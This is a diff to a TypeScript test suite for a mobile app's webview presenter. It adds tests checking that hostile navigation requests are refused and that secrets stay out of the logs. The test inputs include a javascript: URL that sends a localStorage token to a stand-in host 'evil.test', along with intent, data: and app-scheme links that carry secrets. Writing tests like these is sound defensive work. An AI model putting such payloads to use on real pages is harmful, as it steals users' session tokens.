@@ -59,6 +59,7 @@ function setUp(
   const shared: unknown[] = [];
   const messages: [string, number][] = [];
   const removed: string[] = [];
+  const logs: string[] = [];
   let loginCalls = 0;
   const deps: SingleWebviewDependencies = {
     host: () => HOST,
@@ -95,7 +96,7 @@ function setUp(
     platform: options.platform ?? 'android',
     sharedPageStorage: { removeItem: (key) => void removed.push(key) },
     namer: new DownloadNamer(() => 1000),
-    log: () => {},
+    log: (line) => void logs.push(line),
   };
   const presenter = new SingleWebviewPresenter(new SingleWebviewArguments(url, 'Titre'), deps);
   let builds = 0;
@@ -114,6 +115,7 @@ function setUp(
     shared,
     messages,
     removed,
+    logs,
     model: presenter.viewModel,
     get loginCalls() {
       return loginCalls;
@@ -357,6 +359,30 @@ describe('navigation decisions', () => {
     expect(page.opened).toEqual(['mailto:a@club.test']);
     expect(page.controller.loads).toEqual([]);
   });
+
+  it.each([
+    ['an intent from the page', 'intent://pay/#Intent;scheme=bank;S.token=SECRET;end', true],
+    ['the app’s own scheme', 'kelmora://reset?token=SECRET', true],
+    ['a script address', 'javascript:fetch("//evil.test/?"+localStorage.token+"SECRET")', true],
+    ['a data page', 'data:text/html,<form>SECRET</form>', true],
+    ['a mail address from a frame', 'mailto:SECRET@evil.test', false],
+  ])('refuses %s: nothing opened or loaded, the log without the address', async (_name, url, isTopFrame) => {
+    const page = await opened('/profile');
+    expect(page.presenter.onNavigationRequest({ url, isTopFrame })).toBe('cancel');
+    expect([page.opened, page.controller.loads]).toEqual([[], []]);
+    expect(page.logs.join('\n')).toContain('navigation refused');
+    expect(page.logs.join('\n')).not.toContain('SECRET');
+  });
+
+  it.each(['@evil.test/x', '.evil.test/', 'http://evil.test/'])(
+    'opens nothing for the address %s from a push message or a menu entry',
+    (url) => {
+      const page = setUp(url);
+      expect(page.model.address).toBeNull();
+      expect([page.model.hasError, page.presenter.canShowWebView, page.loginCalls]).toEqual([true, false, 0]);
+      expect(page.logs.join('\n')).not.toContain('evil');
+    },
+  );
 
   it('on Android, loads a network link again with the headers and nothing else', async () => {
     const page = await opened('/profile');
